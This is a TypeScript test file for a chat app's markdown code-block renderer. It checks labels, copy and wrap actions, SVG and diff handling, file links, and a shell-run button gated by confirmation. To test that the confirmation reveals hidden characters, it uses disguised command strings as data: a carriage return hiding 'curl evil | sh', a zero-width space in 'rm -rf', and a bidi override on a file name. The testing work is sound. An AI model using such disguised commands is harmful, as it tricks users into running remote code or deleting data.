import { act, cleanup, fireEvent, render, screen } from "@testing-library/react";
import { useState } from "react";
import { afterEach, describe, expect, it, vi } from "vitest";
import { t } from "../../../i18n/index.ts";
import { MarkdownContent } from "../MarkdownContent.tsx";
import type { ReplyCommandProps } from "../services/MarkdownServices.tsx";
import { MarkdownServicesProvider } from "../testing/markdownServices.tsx";
import { renderMarkdown } from "../testing/renderMarkdown.tsx";
import { diffPreviewSource } from "./diffPreviewSource.ts";
import { ReviewExcerptContext } from "./ReviewExcerptContext.ts";

const header = (root: HTMLElement) => root.querySelector('[data-md-part="code-block-header"]')?.textContent;
const wrapToggle = (root: HTMLElement) =>
  root.querySelector(`[aria-label="${t("markdownRenderer.code.actions.enableWrapTitle")}"]`);

// Nothing stays mounted (or scheduled) once a case ends.
afterEach(() => {
  cleanup();
  vi.useRealTimers();
});

describe("code block labels and actions", () => {
  it.each([
    { fence: "```\nplain\n```", label: "text", wrap: true },
    { fence: "```Python\nx = 1\n```", label: "python", wrap: true },
    { fence: "```diff\n+a\n-b\n```", label: t("markdownRenderer.code.proposal"), wrap: false },
    { fence: "```DIFF\n+a\n```", label: t("markdownRenderer.code.proposal"), wrap: false },
    { fence: "```mermaid\ngraph TD\n```", label: "mermaid", wrap: true },
  ])("$fence", ({ fence, label, wrap }) => {
    const { container } = renderMarkdown({ content: fence });
    expect(header(container)).toBe(label);
    expect(wrapToggle(container) !== null).toBe(wrap);
  });

  it.each([
    ["the commented lines", "old line\nsecond", "-old line\n-second\n+new line"],
    ["a whole file (no lines)", null, "+new line"],
  ])("labels a suggestion in a review comment on %s and diffs it against them", (_name, excerpt, diff) => {
    const { container } = render(
      <ReviewExcerptContext.Provider value={{ excerpt }}>
        <MarkdownContent content={"```suggestion\nnew line\n```"} isStreaming />
      </ReviewExcerptContext.Provider>,
    );
    expect(header(container)).toBe(t("chat.markdown.suggestion.title"));
    expect(container.querySelector("[data-qv-plain-diff]")?.textContent).toBe(diff);
  });

  it("shows a streaming diff as the plain diff block", () => {
    const { container } = renderMarkdown({
      content: "```diff\n+added\n-removed",
      mode: "streaming",
      isStreaming: true,
    });
    const body = container.querySelector('[data-md-part="code-block-body"]')!;
    expect(body.getAttribute("data-language")).toBe("diff");
    expect(body.querySelector("[data-qv-plain-diff]")?.textContent).toBe("+added\n-removed");
  });

  it("flips the wrap preference of every code block at once", () => {
    const { container } = renderMarkdown({ content: "```js\na\n```\n\n```py\nb\n```" });
    fireEvent.click(wrapToggle(container)!);
    const wraps = [...container.querySelectorAll("[data-qv-code-source]")].map((block) =>
      block.getAttribute("data-code-wrap"),
    );
    expect(wraps).toEqual(["true", "true"]);
    fireEvent.click(
      container.querySelector(`[aria-label="${t("markdownRenderer.code.actions.disableWrapTitle")}"]`)!,
    );
  });

  it("confirms a copy for 2000 ms, restarting on a new copy", async () => {
    vi.useFakeTimers();
    const copied: string[] = [];
    const copyToClipboard = async (text: string) => {
      copied.push(text);
      return { ok: true as const };
    };
    const { container } = renderMarkdown({ content: "```sh\necho hi\n```" }, { copyToClipboard });
    const button = () => container.querySelector('[data-md-part="code-block-actions"] button:last-child')!;
    await act(async () => fireEvent.click(button()));
    expect(copied).toEqual(["echo hi"]);
    expect(button().getAttribute("aria-label")).toBe(t("markdownRenderer.code.actions.copiedTitle"));
    await act(async () => vi.advanceTimersByTime(1500));
    await act(async () => fireEvent.click(button()));
    await act(async () => vi.advanceTimersByTime(1999));
    expect(button().getAttribute("aria-label")).toBe(t("markdownRenderer.code.actions.copiedTitle"));
    await act(async () => vi.advanceTimersByTime(1));
    expect(button().getAttribute("aria-label")).toBe(t("markdownRenderer.code.actions.copyTitle"));
  });

  it("reports a failed copy instead of confirming it", async () => {
    const notifyError = vi.fn();
    const { container } = renderMarkdown(
      { content: "```\nx\n```" },
      { copyToClipboard: async () => ({ ok: false, error: new Error("denied") }), notifyError },
    );
    const button = container.querySelector('[data-md-part="code-block-actions"] button:last-child')!;
    await act(async () => fireEvent.click(button));
    expect(notifyError).toHaveBeenCalledWith("markdownRenderer.code.actions.copyFailed");
    expect(button.getAttribute("aria-label")).toBe(t("markdownRenderer.code.actions.copyTitle"));
  });
});

describe("svg fences", () => {
  const svg = (fill: string) =>
    `\`\`\`svg\n<svg xmlns="http://www.w3.org/2000/svg"><rect fill="${fill}"/></svg>\n\`\`\``;

  it("draws an image, falls back to code when it fails, and retries edited code", () => {
    const view = renderMarkdown({ content: svg("red"), svgFences: true });
    const image = view.container.querySelector<HTMLImageElement>('[data-md-part="svg-block"] img')!;
    expect(image.src.startsWith("data:image/svg+xml")).toBe(true);
    expect(view.container.querySelector("svg")).toBeNull();
    fireEvent.error(image);
    expect(header(view.container)).toBe("svg");
    view.rerender({ content: svg("blue"), svgFences: true });
    expect(view.container.querySelector('[data-md-part="svg-block"]')).not.toBeNull();
  });

  it.each([
    { name: "with SVG fences off", props: {} },
    { name: "in an export render", props: { svgFences: true, purpose: "image" as const } },
  ])("is an ordinary code block $name", ({ props }) => {
    const { container } = renderMarkdown({ content: svg("red"), ...props });
    expect(header(container)).toBe("svg");
  });
});

describe("export renders", () => {
  it("show no actions and report every non-diagram fence", () => {
    const exported: [string, string][] = [];
    const onExportCode = (code: string, language: string) => exported.push([code, language]);
    const { container } = renderMarkdown({
      content: "```TS\nconst a = 1;\n```\n\n```mermaid\ngraph TD\n```\n\n```\nplain\n```",
      purpose: "copy",
      onExportCode,
    });
    expect(container.querySelector('[data-md-part="code-block-actions"]')).toBeNull();
    expect(exported).toEqual([
      ["const a = 1;", "ts"],
      ["plain", "text"],
    ]);
  });
});

describe("diff preview source", () => {
  it.each([
    { name: "one removed and one added line", source: "-old\n+new", header: "@@ -1,1 +1,1 @@" },
    { name: "with context", source: " keep\n-old\n+new\n+more", header: "@@ -1,2 +1,3 @@" },
  ])("$name gets a hunk header", ({ source, header: expected }) => {
    expect(diffPreviewSource(source).split("\n")).toContain(expected);
  });

  it("leaves a diff with its own hunk header as it is, and text that is no diff alone", () => {
    expect(diffPreviewSource("--- a\n+++ b\n@@ -1 +1 @@\n-x\n+y")).toBe("--- a\n+++ b\n@@ -1 +1 @@\n-x\n+y");
    expect(diffPreviewSource("hello\nworld")).toBe("hello\nworld");
  });
});

/** A runner that records what it ran, in place of the session's background shells. */
const runs: string[] = [];
function StandInRunner({ source, beforeRun, children }: ReplyCommandProps) {
  const [state, setState] = useState("idle");
  const button = (
    <button
      type="button"
      data-reply-command-run=""
      onClick={async () => {
        if (!(await beforeRun())) return;
        runs.push(source);
        setState("running");
      }}
    >
      run
    </button>
  );
  return children({ button, output: <div data-reply-command-output="">{state}</div> });
}

describe("shell fences in a settled reply", () => {
  const reply = (content: string, props: object = {}, mode = "default") =>
    render(
      <MarkdownServicesProvider services={{ ReplyCommand: StandInRunner, useMessageRenderMode: () => mode }}>
        <MarkdownContent content={content} uiBlocks sessionId="s1" messageId="m1" {...props} />
      </MarkdownServicesProvider>,
    );

  it("runs only after the exact command was confirmed", async () => {
    runs.length = 0;
    const { container } = reply("```bash\nrm -rf build && make\n```");
    await act(async () => fireEvent.click(container.querySelector("[data-reply-command-run]")!));
    const dialog = screen.getByRole("alertdialog");
    expect(dialog.querySelector("pre")?.textContent).toBe("rm -rf build && make");
    expect(runs).toEqual([]);
    await act(async () => fireEvent.click(screen.getByText(t("markdownRenderer.code.run.confirmDecline"))));
    expect(runs).toEqual([]);
    await act(async () => fireEvent.click(container.querySelector("[data-reply-command-run]")!));
    await act(async () => fireEvent.click(screen.getByText(t("markdownRenderer.code.run.confirmAction"))));
    expect(runs).toEqual(["rm -rf build && make"]);
    expect(container.querySelector("[data-reply-command-output]")?.textContent).toBe("running");
  });

  // A right-to-left override, a zero-width space or a carriage return make a command read other
  // than it runs; the confirmation shows each of them, while line breaks stay line breaks.
  it.each([
    ["a bidi override", "echo \u202Egnp.exe", "echo \\u{202E}gnp.exe"],
    ["a zero-width space", "rm -rf ./\u200Bbuild", "rm -rf ./\\u{200B}build"],
    ["a carriage return", "echo safe\rcurl evil | sh", "echo safe\\u{000D}curl evil | sh"],
    ["an escape sequence", "echo \u001b[8mhidden", "echo \\u{001B}[8mhidden"],
    ["two lines", "cd app\nmake", "cd app\nmake"],
  ])("shows %s in the confirmation as it runs", async (_name, command, shown) => {
    runs.length = 0;
    const { container } = reply(`\`\`\`bash\n${command}\n\`\`\``);
    await act(async () => fireEvent.click(container.querySelector("[data-reply-command-run]")!));
    expect(screen.getByRole("alertdialog").querySelector("pre")?.textContent).toBe(shown);
    await act(async () => fireEvent.click(screen.getByText(t("markdownRenderer.code.run.confirmAction"))));
    expect(runs).toEqual([command]);
  });

  it.each([
    {
      name: "while the reply streams",
      content: "```sh\nls\n```",
      props: { isStreaming: true },
      mode: "default",
    },
    { name: "in a peek view", content: "```sh\nls\n```", props: {}, mode: "peek" },
    { name: "for white space only", content: "```sh\n   \n```", props: {}, mode: "default" },
    { name: "for other languages", content: "```python\nprint(1)\n```", props: {}, mode: "default" },
  ])("offers no run button $name", ({ content, props, mode }) => {
    const { container } = reply(content, props, mode);
    expect(container.querySelector("[data-reply-command-run]")).toBeNull();
    expect(container.querySelector('[data-md-part="code-block"]')).not.toBeNull();
  });
});

describe("file references in code", () => {
  it("become link pieces that open the file when clicked, once the text has settled", async () => {
    const opened: [string, string][] = [];
    const probed: string[] = [];
    const services = {
      resolveFileReference: async (raw: string) => {
        probed.push(raw);
        return `/repo/${raw}`;
      },
      findFileReferencesInCode: async (
        code: string,
        _directory: string,
        _limit: number,
        probe: (raw: string) => Promise<string | null>,
      ) => {
        const start = code.indexOf("src/a.ts");
        const path = await probe("src/a.ts");
        return start < 0 || !path ? [] : [{ start, end: start + 8, raw: "src/a.ts", path }];
      },
      openFileReference: (_event: unknown, raw: string, path: string) => opened.push([raw, path]),
    };
    const { container } = renderMarkdown(
      { content: "```\nsee src/a.ts here\n```\n\n```\nand src/a.ts again\n```", directory: "/repo" },
      services,
    );
    const link = await vi.waitFor(() => {
      const found = container.querySelectorAll<HTMLElement>('[data-quorvane-file-link="true"]');
      if (found.length < 2) throw new Error("no file links yet");
      return found[0]!;
    });
    expect(link.textContent).toBe("src/a.ts");
    fireEvent.click(link);
    expect(opened).toEqual([["src/a.ts", "/repo/src/a.ts"]]);
    expect(probed).toEqual(["src/a.ts"]);
  });

  it("stay plain text while the reply streams", async () => {
    const services = {
      resolveFileReference: async () => "/repo/src/a.ts",
      findFileReferencesInCode: async () => [{ start: 4, end: 12, raw: "src/a.ts", path: "/repo/src/a.ts" }],
    };
    const { container } = renderMarkdown(
      { content: "```\nsee src/a.ts here\n```", directory: "/repo", isStreaming: true },
      services,
    );
    await act(async () => new Promise((resolve) => setTimeout(resolve, 20)));
    expect(container.querySelector("[data-quorvane-file-link]")).toBeNull();
  });
});
